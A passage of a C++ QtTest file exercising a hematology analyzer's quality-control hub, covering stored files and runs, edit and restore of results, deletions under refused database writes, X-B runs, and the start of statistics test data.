/*
 * Exercises the quality-control hub QcBaseData end to end: stored files and runs, edits,
 * deletions, statistics, table models, print rows and CSV export. QtTest calls init() before and
 * cleanup() after each data row, so a row starts with its own database fixture and hub and leaves
 * nothing to the next. Tests either store data through addFile() and addRun() and then reload the
 * hub, or fill the hub's public lists directly where no database is needed. Runs written by
 * addRun() bypass the hub, so reloadCurrentResults() has to come before ljResults is read. Failure
 * paths use failOn(), which sets a database trigger that refuses a statement, and then check that
 * both rows and lists are unchanged.
 */
#include "HubDatabaseFixture.h"
#include "QcTestFiles.h"
#include "common/CalcParameter.h"
#include "common/CommonFunctions.h"
#include "common/ParaIndex.h"
#include "common/QcCsvExport.h"
#include "database/PendingFileRemovals.h"
#include "database/QcLjResultTable.h"
#include "database/QcLjTable.h"
#include "database/QcXbResultTable.h"
#include "qc/QcBaseData.h"
#include "qc/QcBaseModel.h"
#include "resource/CorvaneResources.h"

#include <QSignalSpy>
#include <QTextCodec>
#include <QtTest>

#include <memory>

namespace {

// One flag character per parameter. In these tests '2' stands for a valid, unedited value and '0'
// for an invalid one; editAndRestore() compares restored flags with the start of this string.
const QString kAllValid(STANDARD_PARA_COUNT, QLatin1Char('2'));

// A measured run: WBC as given, the other values inside the file's ranges.
SampleParameter makeRunValues(double wbc)
{
    SampleParameter para;
    // -1.0 means "no value". Parameters not listed below keep it, NLR and PLR among them, so the
    // 2.0 and 100.0 expected in loadRuns() have to be computed by the hub.
    para.Values = QVector<double>(STANDARD_PARA_COUNT, -1.0);
    para.ValueFlag = kAllValid;
    // Several tests hold literals that follow from these numbers: NLR 4.0 / 2.0 = 2.0, PLR 200 /
    // 2.0 = 100, and the RBC 4.50 and HGB 140 of the CSV lines. A change here has to be carried
    // over to them.
    const QVector<QPair<int, double>> values = {{PARA_WBC, wbc}, {PARA_LYMPH_NUM, 2.0}, {PARA_MID_NUM, 0.5},
        {PARA_NEUT_NUM, 4.0}, {PARA_LYMPH_PER, 30.0}, {PARA_MID_PER, 8.0}, {PARA_NEUT_PER, 62.0}, {PARA_RBC, 4.5},
        {PARA_HGB, 140}, {PARA_HCT, 42.0}, {PARA_MCV, 90.0}, {PARA_MCH, 31.0}, {PARA_MCHC, 333}, {PARA_PLT, 200}};
    for (const auto &value : values)
        para.Values[value.first] = value.second;
    return para;
}

QDateTime daysAgo(int days, const QString &time = QStringLiteral("09:30:15"))
{
    // The day counts back from today in local time, so a larger argument gives an older run, and
    // lists sorted newest first come out in the order of the argument.
    return QDateTime(QDate::currentDate().addDays(-days), QTime::fromString(time, "hh:mm:ss"), Qt::LocalTime);
}

} // namespace

// QtTest runs the private slots as tests, and a slot ending in _data only supplies the rows of the
// slot with the same name. The helpers stand in the plain private section so that they are not
// taken for tests.
class TestQcData : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();

    void nextFreeFileNo_data();
    void nextFreeFileNo();
    void setCurrentFileNo_data();
    void setCurrentFileNo();
    void storeFiles();
    void loadRuns();
    void deletion_data();
    void deletion();
    void editAndRestore();
    void editKeepsWhatWasNotChanged_data();
    void editKeepsWhatWasNotChanged();
    void editFailures();
    void xbRuns();
    void registry();

    void ljStatistics_data();
    void ljStatistics();
    void controlledParas();
    void xbStatistics();

    void fileTable();
    void runTables();
    void listTables();
    void xbTables();

    void printRows_data();
    void printRows();
    void commRows();
    void xbPrintRows();
    void rowsOutsideTheList();
    void pictureRows_data();
    void pictureRows();

    void csvExport();
    void csvTargetsAndFields_data();
    void csvTargetsAndFields();
    void csvNothingToExport();
    void csvOperatorTextsStartNoFormula_data();
    void csvOperatorTextsStartNoFormula();
    void limitOfZeroIsALimit();

private:
    // Stores a file through the hub and returns its Id.
    int addFile(const QcLjInfo &file);
    // Stores a run of file ljId with a scatter-data file; returns its Id.
    int addRun(int ljId, const QDateTime &time, const SampleParameter &para, int deviceType = 3);
    // Makes file 1 with runs of these WBC values (newest first) current.
    void currentFileWithRuns(const QVector<double> &wbcValues);
    // Replaces the whole choice: parameters in the list are hidden and all others are shown again,
    // including those an earlier call had hidden.
    void setShown(const QVector<int> &hidden);
    void setDeviceType(int type);
    // Path of the CSV in the export folder if there is exactly one, otherwise an empty string, on
    // which the caller's open() fails.
    QString exportedFile() const;

    // Declared before the hub, so that implicit destruction, which runs in reverse order, would
    // also take the hub down before its database.
    std::unique_ptr<HubDatabaseFixture> m_db;
    std::unique_ptr<QcBaseData> m_hub;
};

void TestQcData::initTestCase()
{
    // The scattergram pictures load their shaders from the bundle.
    initCorvaneResources();
    // QSignalSpy can record the arguments of layoutChanged in registry() only if their types are
    // known to the meta-type system.
    qRegisterMetaType<QList<QPersistentModelIndex>>();
    qRegisterMetaType<QAbstractItemModel::LayoutChangeHint>();
}

void TestQcData::init()
{
    m_db = std::make_unique<HubDatabaseFixture>();
    // A failure here makes QtTest skip the test function for this row, so the tests need not check
    // the fixture again.
    QVERIFY(m_db->isValid());
    m_db->settings()->loadSettings();
    AuxiSettingInfo auxi = m_db->settings()->auxiSetting();
    // Four different colours, so that a check can tell text from background and high from low. The
    // high pair, red on yellow, is what runTables() expects for a WBC of 6.5.
    auxi.HighWarningText = QColor(Qt::red);
    auxi.HighWarningBackground = QColor(Qt::yellow);
    auxi.LowWarningText = QColor(Qt::blue);
    auxi.LowWarningBackground = QColor(Qt::cyan);
    m_db->settings()->setAuxiSetting(auxi);
    // The constructor is handed neither the database nor the settings, so both are set up before
    // it runs.
    m_hub = std::make_unique<QcBaseData>();
}

void TestQcData::cleanup()
{
    // Reverse order of init(): the hub goes while its database still exists.
    m_hub.reset();
    m_db.reset();
}

int TestQcData::addFile(const QcLjInfo &file)
{
    // Action 1 stores a new file; storeFiles() also uses 0 for storing and 2 for an edit. The
    // first file stored becomes the current one, later ones leave that choice alone.
    if (!m_hub->ljInfoNewOrEditSlot(file, 1))
        return -1;
    // A new file is appended to the list, so the last entry carries the Id just given by the
    // table.
    return m_hub->ljInfos.last().Id;
}

// Writes through the table class and not through the hub, so the hub's ljResults stays as it was
// until the caller reloads. Callers take an Id above 0 as success.
int TestQcData::addRun(int ljId, const QDateTime &time, const SampleParameter &para, int deviceType)
{
    QSqlDatabase db = m_db->db();
    QcLjResultInfo run;
    run.LjId = ljId;
    run.Result.Para = para;
    // Overrides whatever device type the caller's para holds; a test that needs another one passes
    // deviceType.
    run.Result.Para.DeviceType = deviceType;
    // The scatter points make insert() write one data file per run. deletion() counts these files,
    // and loadRuns() expects the two points back.
    run.Result.DiffX = {1, 2};
    run.Result.DiffY = {3, 4};
    run.Result.DiffZ = {5, 6};
    run.Result.DiffType = {1, 2};
    // loadRuns() and commRows() look for these 400 points, and commRows() for the 100 below, to
    // see that the stored histogram is read back.
    run.Result.WbcChart = QVector<double>(400, 1.0);
    run.Result.WbcLd = 100;
    PendingFileRemovals files;
    db.transaction();
    // files.commit() closes the transaction opened above; no separate db.commit() follows.
    if (!QcLjResultTable(db).insert(run, time, files) || !files.commit(db))
        return -1;
    return run.Id;
}

void TestQcData::currentFileWithRuns(const QVector<double> &wbcValues)
{
    const int id = addFile(controlledLjFile(1));
    QVERIFY(id > 0);
    // Run i is i days old, so the index into wbcValues is also the index into ljResults. With
    // {5.0, 5.2} the 5.0 is from today and lands at row 0.
    for (int i = 0; i < wbcValues.size(); ++i)
        QVERIFY(addRun(id, daysAgo(i), makeRunValues(wbcValues.at(i))) > 0);
    m_hub->setCurrentFileNo(QStringLiteral("1"));
    QVERIFY(m_hub->reloadCurrentResults());
    // A failed check in a helper leaves just the helper: the calling test is marked as failed but
    // goes on with its next line.
    QCOMPARE(m_hub->ljResults.size(), wbcValues.size());
}

void TestQcData::setShown(const QVector<int> &hidden)
{
    QVector<ParaUnitInfo> units = m_db->settings()->paraUnits();
    // Each unit is written, not just the hidden ones, because a unit hidden by an earlier call has
    // to become visible again.
    for (ParaUnitInfo &unit : units)
        unit.IsShow = !hidden.contains(unit.ParaID);
    m_db->settings()->setParaUnits(units);
}

void TestQcData::setDeviceType(int type)
{
    // Reads the settings first and changes one field, so that the warning colours set in init()
    // survive.
    AuxiSettingInfo auxi = m_db->settings()->auxiSetting();
    auxi.DeviceType = type;
    QVERIFY(m_db->settings()->setAuxiSetting(auxi));
}

QString TestQcData::exportedFile() const
{
    const QDir folder(m_db->programPath() + QStringLiteral("/export"));
    const QStringList names = folder.entryList({QStringLiteral("*.csv")}, QDir::Files);
    // More than one file also gives an empty path, so a test can export once before it reads the
    // result.
    return names.size() == 1 ? folder.filePath(names.first()) : QString();
}

// ---- Files ----

void TestQcData::nextFreeFileNo_data()
{
    QTest::addColumn<QVector<int>>("taken");
    QTest::addColumn<int>("expected");
    QVector<int> all;
    // Takes every number from 1 to 250, the full range of file numbers, for the case where none is
    // free.
    for (int n = 1; n <= 250; ++n)
        all << n;
    QTest::newRow("none") << QVector<int>() << 1;
    QTest::newRow("1") << QVector<int> {1} << 2;
    // Listed out of order on purpose: the answer is the first gap, 3, whatever the order of the
    // list.
    QTest::newRow("1, 2, 4") << QVector<int> {4, 1, 2} << 3;
    // With no gap left the search falls back to 1, although that number is taken.
    QTest::newRow("all 250") << all << 1;
}

void TestQcData::nextFreeFileNo()
{
    QFETCH(QVector<int>, taken);
    QFETCH(int, expected);
    // Only the list in memory matters here, so the files are put there without touching the
    // database.
    for (int n : taken)
        m_hub->ljInfos << controlledLjFile(n);
    QCOMPARE(m_hub->nextFreeFileNo(), expected);
    // The number found must be free, except when all 250 are taken and the fallback 1 belongs to
    // an existing file.
    QCOMPARE(m_hub->hasFileNo(expected), taken.size() == 250);
}

void TestQcData::setCurrentFileNo_data()
{
    QTest::addColumn<QVector<int>>("files");
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("expected");
    // A positive number is kept even if no file has it. Text that yields no such number falls back
    // to the number of the first file, 3, or to 0 when there are no files.
    QTest::newRow("a number no file has") << QVector<int> {3, 5} << "7" << 7;
    QTest::newRow("empty: the first file") << QVector<int> {3, 5} << "" << 3;
    QTest::newRow("0: the first file") << QVector<int> {3, 5} << "0" << 3;
    QTest::newRow("not a number") << QVector<int> {3, 5} << "x" << 3;
    QTest::newRow("empty without files") << QVector<int>() << "" << 0;
}

void TestQcData::setCurrentFileNo()
{
    QFETCH(QVector<int>, files);
    QFETCH(QString, text);
    QFETCH(int, expected);
    for (int n : files)
        m_hub->ljInfos << controlledLjFile(n);
    QSignalSpy redraw(m_hub.get(), &QcBaseData::updateWindowView);
    m_hub->setCurrentFileNo(text);
    QCOMPARE(m_hub->currentFileNo, expected);
    // One redraw is expected in every row, also for a number no file has and for an empty list.
    QCOMPARE(redraw.count(), 1);
}

void TestQcData::storeFiles()
{
    // The first file becomes current by its own number.
    QSignalSpy redraw(m_hub.get(), &QcBaseData::updateWindowView);
    QcLjInfo first = controlledLjFile(5);
    // The run count of a new file is not taken from the caller: instead of 12, the group_concat
    // check below expects 0 for this file.
    first.UsedCount = 12;
    QVERIFY(m_hub->ljInfoNewOrEditSlot(first, 1));
    QCOMPARE(m_hub->currentFileNo, 5);
    QCOMPARE(m_hub->currentLjInfo().LotNo, QStringLiteral("LOT5"));
    QCOMPARE(redraw.count(), 1);
    // With a current file already chosen, storing another one neither switches to it nor asks for
    // a redraw.
    QVERIFY(m_hub->ljInfoNewOrEditSlot(controlledLjFile(2), 0));
    QCOMPARE(m_hub->currentFileNo, 5);
    QCOMPARE(redraw.count(), 1);
    QCOMPARE(m_db->scalar("select group_concat(UsedCount) from E_QcLj").toString(), QStringLiteral("0,0"));

    // An edit keeps the run count of the list entry and of the row.
    m_hub->ljInfos[0].UsedCount = 37;
    // The row gets the same count as the list entry, so that the edit below could spoil either of
    // them.
    m_db->exec("update E_QcLj set UsedCount = 37 where FileNo = 5");
    QcLjInfo edited = m_hub->ljInfos.at(0);
    edited.LotNo = QStringLiteral("EDITED");
    // A dialog may hand back an outdated count. The 0 must not replace the 37 in the list or in
    // the table.
    edited.UsedCount = 0;
    m_hub->selectedFileRow = 0;
    QVERIFY(m_hub->ljInfoNewOrEditSlot(edited, 2));
    QCOMPARE(m_hub->ljInfos.at(0).LotNo, QStringLiteral("EDITED"));
    QCOMPARE(m_hub->ljInfos.at(0).UsedCount, 37);
    QCOMPARE(m_db->scalar("select UsedCount from E_QcLj where FileNo = 5").toInt(), 37);

    // A refused write changes neither the list nor the table, and says so.
    QVERIFY(m_db->failOn("refuse", "insert", "E_QcLj", "1"));
    // The triggers need different names because both are in force during the two calls that
    // follow.
    QVERIFY(m_db->failOn("refuseEdit", "update", "E_QcLj", "1"));
    QVERIFY(!m_hub->ljInfoNewOrEditSlot(controlledLjFile(9), 1));
    edited.LotNo = QStringLiteral("LOST");
    QVERIFY(!m_hub->ljInfoNewOrEditSlot(edited, 2));
    // File 9 was not added, and the LOST lot number reached neither the list nor, as the fresh
    // load below shows by its size, a new row.
    QCOMPARE(m_hub->ljInfos.size(), 2);
    QCOMPARE(m_hub->ljInfos.at(0).LotNo, QStringLiteral("EDITED"));

    // A fresh load sees the same files.
    QcBaseData other;
    QVERIFY(other.loadLjFiles());
    QCOMPARE(other.ljInfos.size(), 2);
    QVERIFY(other.hasFileNo(5) && other.hasFileNo(2) && !other.hasFileNo(9));
}

void TestQcData::loadRuns()
{
    currentFileWithRuns({5.0, 5.2, 4.8, 5.1, 4.9});
    // Newest first, NLR and PLR computed (Neut# 4 / Lymph# 2, PLT 200 / Lymph# 2).
    QCOMPARE(m_hub->ljResults.at(0).Result.Para.Values.at(PARA_WBC), 5.0);
    // The last value given to currentFileWithRuns() is the oldest run, four days back.
    QCOMPARE(m_hub->ljResults.at(4).Result.Para.Values.at(PARA_WBC), 4.9);
    QCOMPARE(m_hub->ljResults.at(0).Result.Para.Values.at(PARA_NLR), 2.0);
    QCOMPARE(m_hub->ljResults.at(0).Result.Para.Values.at(PARA_PLR), 100.0);
    QCOMPARE(m_hub->ljValueTexts(PARA_WBC), (QVector<QString> {"5.00", "5.20", "4.80", "5.10", "4.90"}));

    // A row beyond the five loaded runs is reset to the newest run by the reload rather than kept.
    m_hub->selectedRunRow = 12;
    QVERIFY(m_hub->reloadCurrentResults());
    QCOMPARE(m_hub->selectedRunRow, 0);
    // runItems is filled by this call from the selected run, one row per stored parameter.
    m_hub->updateRunItems();
    QCOMPARE(m_hub->runItems.size(), STORED_RESULT_COUNT);
    // Row 5 is one past the last of the five runs and gives an empty list.
    QCOMPARE(m_hub->ljResultItems(5).size(), 0);

    // A file without runs, and a number no file has.
    QVERIFY(m_hub->ljInfoNewOrEditSlot(controlledLjFile(2), 1));
    m_hub->setCurrentFileNo(QStringLiteral("2"));
    QVERIFY(m_hub->reloadCurrentResults());
    // Without runs there is no row to select, and the rows left over from file 1 are dropped
    // without another call of updateRunItems().
    QCOMPARE(m_hub->selectedRunRow, -1);
    QVERIFY(m_hub->runItems.isEmpty());
    QList<QcLjResultInfo> runs;
    // An unknown file is not an error: the call succeeds and the list is empty. False is left for
    // a failed read.
    QVERIFY(m_hub->loadLjResults(77, runs));
    QVERIFY(runs.isEmpty());

    // The whole run with its histogram.
    SampleResultData detail;
    double wbc = 0.0;
    double rbc = 0.0;
    double plt = 0.0;
    // The highest Id belongs to the run inserted last, which is the oldest one, with a WBC of 4.9.
    // File 2 has no runs that could come after it.
    const int id = m_db->scalar("select max(Id) from E_QcLjResult").toInt();
    QVERIFY(m_hub->loadRunDetail(id, detail, wbc, rbc, plt));
    QCOMPARE(detail.WbcChart.size(), 400);
    QCOMPARE(detail.DiffX.size(), 2);
    // The three numbers handed back beside the detail are the measured values; editAndRestore()
    // shows where they differ from the current ones.
    QCOMPARE(wbc, 4.9);
    QCOMPARE(rbc, 4.5);
    QCOMPARE(plt, 200.0);
    // Unlike an unknown file, an unknown run Id makes the call fail.
    QVERIFY(!m_hub->loadRunDetail(id + 100, detail, wbc, rbc, plt));
}

void TestQcData::deletion_data()
{
    QTest::addColumn<int>("operation");
    QTest::addColumn<bool>("fail");
    const char *names[] = {"file", "empty file", "runs"};
    // Yields six rows: each operation once as it should succeed and once with the database
    // refusing it. The operation number is also the index of its name.
    for (int operation = 0; operation < 3; ++operation) {
        QTest::addRow("%s", names[operation]) << operation << false;
        QTest::addRow("%s refused", names[operation]) << operation << true;
    }
}

void TestQcData::deletion()
{
    QFETCH(int, operation);
    QFETCH(bool, fail);
    currentFileWithRuns({5.0, 5.1});
    // File 2 and its run are bystanders: none of the three operations may touch them.
    const int otherFile = addFile(controlledLjFile(2));
    QVERIFY(addRun(otherFile, daysAgo(0), makeRunValues(5.0)) > 0);
    // The name is kept now because, after a successful deletion, this must be the only data file
    // left.
    const QString otherDataFile
        = m_db->scalar("select DiffDataFileName from E_QcLjResult where LjId = ?", otherFile).toString();
    const QStringList dataFiles = m_db->dataFiles();
    // One scatter-data file for each of the three runs.
    QCOMPARE(dataFiles.size(), 3);
    // Only the deletion of runs is refused. When a whole file is deleted its own row must then
    // stay as well, so the operation has to succeed or fail as one.
    if (fail)
        QVERIFY(m_db->failOn("refuse", "delete", "E_QcLjResult", "1"));

    bool done = false;
    if (operation == 0) {
        QVERIFY(!m_hub->deleteCurrentLjFile()); // no file row selected
        m_hub->selectedFileRow = 0;
        done = m_hub->deleteCurrentLjFile();
    } else if (operation == 1) {
        done = m_hub->emptyLjResults(1);
    } else {
        // The rows are neither sorted nor all valid: 1 and 0 are deleted, and 7, beyond the list,
        // is passed over.
        done = m_hub->deleteLjResults({1, 0, 7});
    }

    QCOMPARE(done, !fail);
    if (fail) {
        // Everything stays: rows, scatter-data files, lists.
        QCOMPARE(m_db->count("E_QcLj"), 2);
        QCOMPARE(m_db->count("E_QcLjResult"), 3);
        QCOMPARE(m_db->dataFiles(), dataFiles);
        QCOMPARE(m_hub->ljInfos.size(), 2);
        QCOMPARE(m_hub->ljResults.size(), 2);
        // A refused file deletion keeps the operator's selection. The other two operations never
        // had a file row selected, so -1 is the initial state.
        QCOMPARE(m_hub->selectedFileRow, operation == 0 ? 0 : -1);
        // The checks below hold for a successful operation only.
        return;
    }
    QCOMPARE(m_db->count("E_QcLj"), operation == 0 ? 1 : 2);
    // The remaining run is that of file 2, as its data file in the next check confirms.
    QCOMPARE(m_db->count("E_QcLjResult"), 1);
    QCOMPARE(m_db->dataFiles(), QStringList {otherDataFile});
    QCOMPARE(m_hub->ljInfos.size(), operation == 0 ? 1 : 2);
    // Deleting the file also leaves its two runs in ljResults; just emptying clears the list at
    // once.
    QCOMPARE(m_hub->ljResults.size(), operation == 1 ? 0 : 2); // deleting runs leaves the reload to the caller
    QCOMPARE(m_hub->selectedFileRow, -1);
    // Emptying a number no file has only empties the list.
    QVERIFY(m_hub->emptyLjResults(99));
    QCOMPARE(m_db->count("E_QcLjResult"), 1);
}

void TestQcData::editAndRestore()
{
    currentFileWithRuns({5.0});
    const int runId = m_hub->ljResults.at(0).Id;
    // Reads the WBC straight from the table, past the hub's lists. In E_QcLjEdit the column LjId
    // is matched with the Id of the run, not of the file, which is why the column name is a
    // parameter.
    auto storedWbc = [&](const char *table, const char *idColumn) {
        return m_db->scalar(QStringLiteral("select Wbc from %1 where %2 = ?").arg(table, idColumn), runId);
    };

    // Unchanged values write nothing.
    SampleParameter para = m_hub->ljResults.at(0).Result.Para;
    QVERIFY(m_hub->saveEditResult(para, 0));
    QCOMPARE(m_db->count("E_QcLjEdit"), 0);

    // The first edit keeps the measured values and marks WBC edited.
    para = m_hub->ljResults.at(0).Result.Para;
    para.Values[PARA_WBC] = 6.0;
    QVERIFY(m_hub->saveEditResult(para, 0));
    QCOMPARE(m_db->count("E_QcLjEdit"), 1);
    QCOMPARE(storedWbc("E_QcLjEdit", "LjId").toDouble(), 5.0);
    QCOMPARE(storedWbc("E_QcLjResult", "Id").toDouble(), 6.0);
    // The edited flags are looked up in the reloaded list, so they have passed through the
    // database.
    QVERIFY(m_hub->reloadCurrentResults());
    QVERIFY(CalcParameter::isEdited(m_hub->ljResults.at(0).Result.Para.ValueFlag, PARA_WBC));
    QVERIFY(!CalcParameter::isEdited(m_hub->ljResults.at(0).Result.Para.ValueFlag, PARA_RBC));

    // The histograms keep the scale of the measured WBC.
    SampleResultData detail;
    double wbc = 0.0;
    double rbc = 0.0;
    double plt = 0.0;
    QVERIFY(m_hub->loadRunDetail(runId, detail, wbc, rbc, plt));
    QCOMPARE(detail.Para.Values.at(PARA_WBC), 6.0);
    // Once a run is edited, loadRunDetail() returns the kept measured WBC of 5.0 here, while the
    // detail itself carries the edited 6.0.
    QCOMPARE(wbc, 5.0);

    // A second edit adds no kept row and keeps the first values.
    para = m_hub->ljResults.at(0).Result.Para;
    para.Values[PARA_WBC] = 7.0;
    // Keeping the values anew at this point would store 6.0 as measured and lose the real 5.0.
    QVERIFY(m_hub->saveEditResult(para, 0));
    QCOMPARE(m_db->count("E_QcLjEdit"), 1);
    QCOMPARE(storedWbc("E_QcLjEdit", "LjId").toDouble(), 5.0);
    QCOMPARE(storedWbc("E_QcLjResult", "Id").toDouble(), 7.0);

    // Restoring brings the measured values back and forgets them.
    QVERIFY(m_hub->reloadCurrentResults());
    QVERIFY(m_hub->restoreSampleResult(0));
    // The kept row goes with the restore, so the next edit counts as a first edit again.
    QCOMPARE(m_db->count("E_QcLjEdit"), 0);
    QCOMPARE(storedWbc("E_QcLjResult", "Id").toDouble(), 5.0);
    QVERIFY(m_hub->reloadCurrentResults());
    // The comparison stops at the stored parameters. NLR and PLR, which are computed on loading,
    // lie behind them.
    QCOMPARE(
        m_hub->ljResults.at(0).Result.Para.ValueFlag.left(STORED_RESULT_COUNT), kAllValid.left(STORED_RESULT_COUNT));

    // Nothing kept, or no such run: nothing to restore.
    QVERIFY(!m_hub->restoreSampleResult(0));
    // The list holds one run, so row 1 is outside it. Restoring reports false there, whereas
    // saveEditResult() below returns true for a row outside the list.
    QVERIFY(!m_hub->restoreSampleResult(1));
    QCOMPARE(storedWbc("E_QcLjResult", "Id").toDouble(), 5.0);
    // An edit of a row outside the list does nothing.
    QVERIFY(m_hub->saveEditResult(para, 3));
    QCOMPARE(m_db->count("E_QcLjEdit"), 0);
}

void TestQcData::editKeepsWhatWasNotChanged_data()
{
    // Each row names a parameter, the index of its display unit and a stored value with more
    // digits than that unit shows, so display and storage differ.
    QTest::addColumn<int>("para");
    QTest::addColumn<int>("unitChoice");
    QTest::addColumn<double>("stored");
    // WBC shown in 10^2/uL without decimals: 7.15 reads "72".
    QTest::newRow("WBC in 10^2/uL") << int(PARA_WBC) << 2 << 7.15;
    // HGB shown in g/dL with one decimal: 135.4 g/L reads "13.5".
    QTest::newRow("HGB in g/dL") << int(PARA_HGB) << 1 << 135.4;
    // A value stored with more digits than its unit shows.
    QTest::newRow("WBC in 10^9/L") << int(PARA_WBC) << 0 << 7.153;
}

void TestQcData::editKeepsWhatWasNotChanged()
{
    QFETCH(int, para);
    QFETCH(int, unitChoice);
    QFETCH(double, stored);
    QVector<ParaUnitInfo> units = m_db->settings()->paraUnits();
    // Only the unit of the parameter under test is switched; the others keep their default.
    for (ParaUnitInfo &unit : units) {
        if (unit.ParaID == para)
            unit.CurrentIndex = unitChoice;
    }
    m_db->settings()->setParaUnits(units);
    const int id = addFile(controlledLjFile(1));
    SampleParameter measured = makeRunValues(5.0);
    measured.Values[para] = stored;
    QVERIFY(addRun(id, daysAgo(0), measured) > 0);
    m_hub->setCurrentFileNo(QStringLiteral("1"));
    QVERIFY(m_hub->reloadCurrentResults());
    const int runId = m_hub->ljResults.at(0).Id;

    // The edit dialog hands back every value as it shows it; the operator
    // changes PLT only.
    SampleParameter typed = m_hub->ljResults.at(0).Result.Para;
    // The rows carry display text in the display unit. For a stored WBC of 7.15 shown as "72" the
    // edit gets 72, which converted back would be 7.2.
    for (const ResultItemInfo &row : m_hub->ljResultItems(0))
        typed.Values[row.ParaIndex] = row.Result.toDouble();
    typed.Values[PARA_PLT] = 250;
    QVERIFY(m_hub->saveEditResult(typed, 0));

    const QString column = para == PARA_WBC ? QStringLiteral("Wbc") : QStringLiteral("Hgb");
    // The stored value must come back with all its digits. A value that still equals its own
    // display text counts as unchanged and is not rewritten from that text.
    QCOMPARE(
        m_db->scalar(QStringLiteral("select %1 from E_QcLjResult where Id = ?").arg(column), runId).toDouble(), stored);
    QCOMPARE(m_db->scalar("select Plt from E_QcLjResult where Id = ?", runId).toDouble(), 250.0);
    const QString flags = m_db->scalar("select ValueFlag from E_QcLjResult where Id = ?", runId).toString();
    QVERIFY(CalcParameter::isEdited(flags, PARA_PLT));
    // Rounding by the display must not mark the parameter as edited either; only PLT was typed.
    QVERIFY(!CalcParameter::isEdited(flags, para));
}

void TestQcData::editFailures()
{
    currentFileWithRuns({5.0});
    const int runId = m_hub->ljResults.at(0).Id;
    SampleParameter para = m_hub->ljResults.at(0).Result.Para;
    para.Values[PARA_WBC] = 6.0;

    // A transaction that cannot begin is a failure.
    QSqlDatabase db = m_db->db();
    // Transactions do not nest on this connection, so while this one is open the one inside
    // saveEditResult() cannot begin.
    QVERIFY(db.transaction());
    // The edit works on a copy, so para keeps the 6.0 for the attempts further down.
    SampleParameter copy = para;
    QVERIFY(!m_hub->saveEditResult(copy, 0));
    // Frees the connection; otherwise the next case would fail for the same reason and not for its
    // trigger.
    QVERIFY(db.rollback());

    // A refused update leaves no kept row behind.
    QVERIFY(m_db->failOn("refuse", "update", "E_QcLjResult", "1"));
    copy = para;
    QVERIFY(!m_hub->saveEditResult(copy, 0));
    // An edit writes the kept row and updates the run in one transaction, so a refused update has
    // to take the kept row back as well.
    QCOMPARE(m_db->count("E_QcLjEdit"), 0);
    QCOMPARE(m_db->scalar("select Wbc from E_QcLjResult where Id = ?", runId).toDouble(), 5.0);
    // The edit below has to succeed, so the trigger goes first. This also frees its name for use
    // again.
    QVERIFY(m_db->exec("drop trigger refuse"));

    // A refused restore keeps both the edit and the kept values.
    copy = para;
    QVERIFY(m_hub->saveEditResult(copy, 0));
    QVERIFY(m_hub->reloadCurrentResults());
    // Set after the edit, so that it hits the update done by the restore.
    QVERIFY(m_db->failOn("refuse", "update", "E_QcLjResult", "1"));
    QVERIFY(!m_hub->restoreSampleResult(0));
    QCOMPARE(m_db->count("E_QcLjEdit"), 1);
    // The run still shows the edited 6.0 and its measured values are still kept, so the restore
    // can be tried again later.
    QCOMPARE(m_db->scalar("select Wbc from E_QcLjResult where Id = ?", runId).toDouble(), 6.0);
}

void TestQcData::xbRuns()
{
    QSqlDatabase db = m_db->db();
    for (int i = 0; i < 3; ++i) {
        QcXbResultInfo run;
        run.OperateDate = daysAgo(i);
        // The only value that differs between the runs: 88 today, 89 and 90 on the days before.
        run.MCV = 88 + i;
        run.MCH = 30;
        run.MCHC = 340;
        QVERIFY(QcXbResultTable(db).insert(run));
    }
    QVERIFY(m_hub->loadXbResults());
    QCOMPARE(m_hub->xbResults.size(), 3);
    QCOMPARE(m_hub->xbValueTexts(PARA_MCV).size(), 3);
    // Only MCV, MCH and MCHC exist in these runs. Another parameter gives one empty text per run,
    // not an empty list.
    QCOMPARE(m_hub->xbValueTexts(PARA_WBC), (QVector<QString> {"", "", ""}));

    // The settings file's targets and limits, read at every call.
    QCOMPARE(m_hub->xbTarget(0), 89.5);
    // The index counts the three parameters in the order MCV, MCH, MCHC. An index of 3 is outside
    // and yields 0.0.
    QCOMPARE(m_hub->xbLimit(2), 10.0);
    QCOMPARE(m_hub->xbTarget(3), 0.0);
    // Written past the hub and without a reload, to show that xbTarget() does not hold on to old
    // values.
    QVERIFY(SettingFile::writeXbTargetList({"90", "31", "345"}));
    QCOMPARE(m_hub->xbTarget(2), 345.0);

    // The runs are handed over themselves, not as row numbers.
    QVERIFY(m_hub->deleteXbResults({m_hub->xbResults.at(0), m_hub->xbResults.at(2)}));
    QCOMPARE(m_db->count("E_QcXbResult"), 1);
    QCOMPARE(m_hub->xbResults.size(), 3); // the caller reloads
    QVERIFY(m_db->failOn("refuse", "delete", "E_QcXbResult", "1"));
    QVERIFY(!m_hub->deleteXbResults({m_hub->xbResults.at(1)}));
    QCOMPARE(m_db->count("E_QcXbResult"), 1);
}

void TestQcData::registry()
{
    QcBaseModel first(QcBaseModel::KIND_FILES, m_hub.get());
    QcBaseModel second(QcBaseModel::KIND_FILES, m_hub.get());
    QSignalSpy firstSpy(&first, &QAbstractItemModel::layoutChanged);
    QSignalSpy secondSpy(&second, &QAbstractItemModel::layoutChanged);
    m_hub->registerModel(QcBaseModel::KIND_FILES, &first);
    // A second model for the same kind does not replace or join the first: its spy stays at 0
    // after the reset below.
    m_hub->registerModel(QcBaseModel::KIND_FILES, &second);
    // Kinds without a registered model, and -1, are passed over without effect, so the list as a
    // whole causes a single signal.
    m_hub->resetModels({3, 4, 11, -1});
    QCOMPARE(firstSpy.count(), 1);
    QCOMPARE(secondSpy.count(), 0);
    // Storing a file refreshes the file table.
    QVERIFY(m_hub->ljInfoNewOrEditSlot(controlledLjFile(1), 1));
    QCOMPARE(firstSpy.count(), 2);
}

// ---- Statistics ----

void TestQcData::ljStatistics_data()
{
    QTest::addColumn<QVector<double>>("values"); // WBC of the runs
    QTest::addColumn<QString>("valid"); // per run: '2' valid, '0' not
    QTest::addColumn<int>("unitChoice");
    QTest::addColumn<QStringList>("expected"); // mean, SD, CV

    // The SD divides by n - 1: deviations of -1 and 1 give sqrt(2 / 1) = 1.41. The CV uses the
    // unrounded SD, 1.4142 / 11 = 12.86 %, shown as 12.9; from the rounded 1.41 it would read
    // 12.8.
    QTest::newRow("two runs") << QVector<double> {10.0, 12.0} << "22" << 0 << QStringList {"11.0", "1.41", "12.9"};
    // With a single run n - 1 is 0, so the SD is set to zero instead of being divided.
    QTest::newRow("one run") << QVector<double> {10.0} << "2" << 0 << QStringList {"10.0", "0.00", "0.0"};
